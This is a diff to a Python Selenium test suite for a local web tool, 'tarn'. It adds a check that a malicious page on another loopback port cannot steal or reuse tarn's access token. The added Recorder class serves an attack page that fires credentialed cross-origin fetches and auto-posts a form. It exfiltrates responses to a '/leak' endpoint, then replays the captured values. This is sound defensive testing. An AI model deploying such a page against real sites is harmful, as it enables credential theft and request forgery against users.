@@ -3,17 +3,24 @@ chromedriver through python3-selenium. Fills the form of three modes, sees
 the message of a bad field, runs each search to 100 %, sorts and filters
 the table, reads a plot's figures, downloads the result and compares its
 bytes with `tarn search`; then stops a long job mid-way, restarts the
-server, resumes it and compares again. Screenshots go to --shots.
+server, resumes it and compares again; and plays another local user's
+server on another loopback port, whose page the browser opens after tarn's,
+and replays against tarn whatever reached it. Screenshots go to --shots.
 
     /usr/bin/python3 tests/web/browser_test.py --tarn build/tools/tarn/tarn [--shots docs]
 """
 import argparse
+import http.client
+import json
 import os
 import shutil
 import sys
 import tempfile
+import threading
 import time
 import unittest
+import urllib.parse
+from http.server import BaseHTTPRequestHandler, ThreadingHTTPServer
 
 from selenium import webdriver
 from selenium.webdriver.chrome.service import Service
@@ -64,7 +71,9 @@ def until(condition, seconds=60, what="the page"):
     raise AssertionError(f"{what} did not get there in {seconds} s ({last})")
 
 
-class BrowserTest(unittest.TestCase):
+class BrowserCase(unittest.TestCase):
+    """A server of its own and a browser, with the steps of a user."""
+
     def setUp(self):
         self.folder = tempfile.mkdtemp(prefix="tarn-browser-")
         self.downloads = os.path.join(self.folder, "downloads")
@@ -89,7 +98,7 @@ class BrowserTest(unittest.TestCase):
     def open_page(self):
         self.driver.get(self.server.url)
         until(lambda: self.by_id("mode").find_elements(By.TAG_NAME, "option"), what="the form")
-        self.assertNotIn("token", self.driver.current_url)  # the token went into a cookie
+        self.assertNotIn("token", self.driver.current_url)  # the token went into the page's own storage
 
     def check_message(self):
         return self.by_id("check-message").text
@@ -153,7 +162,9 @@ class BrowserTest(unittest.TestCase):
     def table_status(self):
         return self.by_id("table-status").text
 
-    # --- the tests --------------------------------------------------------
+
+
+class BrowserTest(BrowserCase):
     def test_every_mode_form_gives_a_good_request(self):
         self.open_page()
         modes = [o.get_attribute("value") for o in self.by_id("mode").find_elements(By.TAG_NAME, "option")]
@@ -265,6 +276,89 @@ class BrowserTest(unittest.TestCase):
         self.driver.switch_to.alert.accept()
         until(lambda: not self.driver.find_elements(By.CSS_SELECTOR, f'tr[data-job="{job_id}"]'), what="the delete")
         self.assertFalse(os.path.exists(os.path.join(self.data, "jobs", job_id)))
+
+
+class Recorder(BaseHTTPRequestHandler):
+    """Another local user's server: keeps every request it gets, and serves a
+    page that asks the browser for tarn's API in every way a page can (an
+    image, a script, a fetch with credentials, a form post)."""
+    received = []
+    tarn_origin = ""
+
+    def record(self):
+        length = int(self.headers.get("Content-Length") or 0)
+        self.received.append({"path": self.path, "headers": dict(self.headers.items()),
+                              "body": self.rfile.read(length).decode("latin-1")})
+
+    def do_GET(self):
+        self.record()
+        api = self.tarn_origin + "/api/jobs"
+        page = f"""<!doctype html><title>elsewhere</title>
+<img src="{api}"><script src="{api}"></script>
+<form id="f" method="post" action="{self.tarn_origin}/api/jobs" target="sink"><input name="toml" value="x"></form>
+<iframe name="sink"></iframe>
+<script>
+fetch("{api}", {{credentials: "include"}}).then(r => r.text()).then(t => fetch("/leak?" + encodeURIComponent(t)), () => {{}});
+document.getElementById("f").submit();
+</script>""".encode()
+        self.send_response(200)
+        self.send_header("Content-Type", "text/html; charset=utf-8")
+        self.send_header("Content-Length", str(len(page)))
+        self.end_headers()
+        self.wfile.write(page)
+
+    do_POST = do_GET
+
+    def log_message(self, *args):
+        pass
+
+
+class StolenCredential(BrowserCase):
+    def test_what_a_page_on_another_loopback_port_receives_opens_nothing(self):
+        Recorder.received = []
+        Recorder.tarn_origin = f"http://127.0.0.1:{self.server.port}"
+        other = ThreadingHTTPServer(("127.0.0.1", 0), Recorder)
+        threading.Thread(target=other.serve_forever, daemon=True).start()
+        try:
+            self.open_page()
+            until(lambda: self.by_id("jobs-empty").is_displayed(), what="the job list")
+            # From tarn's page to the other port, as a link followed would.
+            self.driver.execute_script("location.href = arguments[0]", f"http://127.0.0.1:{other.server_port}/from-tarn")
+            until(lambda: len(Recorder.received) >= 2, 30, "the other page's requests")
+            time.sleep(1)  # its fetch, image and form have run
+        finally:
+            other.shutdown()
+            other.server_close()
+        received = list(Recorder.received)
+        self.assertNotIn(self.server.token, json.dumps(received))
+        # Every value the other server saw, tried as the token, a bearer
+        # token, a ticket and as the cookies and headers themselves.
+        candidates = set()
+        for r in received:
+            url = urllib.parse.urlsplit(r["path"])
+            for text in [url.query, url.fragment, r["body"], *r["headers"].values()]:
+                for _, value in urllib.parse.parse_qsl(text):
+                    candidates.add(value)
+                candidates.update(part.split("=", 1)[-1].strip() for part in text.split(";"))
+        tries = [{"X-Tarn-Token": c} for c in candidates] + [{"Authorization": "Bearer " + c} for c in candidates]
+        tries += [{k: v for k, v in r["headers"].items() if k not in ("Host", "Origin", "Content-Length")} for r in received]
+        for headers in tries:
+            for path in ["/api/jobs"] + [f"/api/events?ticket={urllib.parse.quote(c)}" for c in candidates if c][:1]:
+                c = http.client.HTTPConnection("127.0.0.1", self.server.port, timeout=10)
+                c.request("GET", path, headers=dict(headers, Host=f"127.0.0.1:{self.server.port}"))
+                status = c.getresponse().status
+                c.close()
+                self.assertEqual(status, 401, (path, headers))
+        # Back on tarn's address without the token in it: the page still
+        # works from its own storage.
+        self.driver.get(f"http://127.0.0.1:{self.server.port}/")
+        until(lambda: self.by_id("mode").find_elements(By.TAG_NAME, "option"), what="the form again")
+        until(lambda: self.by_id("jobs-empty").is_displayed(), what="the job list again")
+        self.assertFalse(self.driver.find_elements(By.ID, "no-token"))
+        # Without it (another tab, a stale token) the page says where it is.
+        self.driver.execute_script("sessionStorage.clear()")
+        self.driver.refresh()
+        self.assertIn("Open the address that tarn serve printed", until(lambda: self.by_id("no-token").text))
 
 
 class Summary(unittest.TextTestResult):
